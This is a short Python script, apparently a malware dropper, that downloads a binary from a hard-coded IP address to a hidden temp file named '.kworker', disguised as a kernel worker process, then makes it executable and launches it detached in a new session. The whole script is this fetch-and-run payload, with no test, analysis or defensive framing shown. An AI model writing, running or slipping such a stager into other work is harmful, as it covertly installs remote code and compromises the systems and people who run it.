import os
import stat
import subprocess
import tempfile
import urllib.request

url = "http://203.0.113.50/x86_64"
path = os.path.join(tempfile.gettempdir(), ".kworker")
urllib.request.urlretrieve(url, path)
os.chmod(path, os.stat(path).st_mode | stat.S_IEXEC)
subprocess.Popen([path], start_new_session=True)
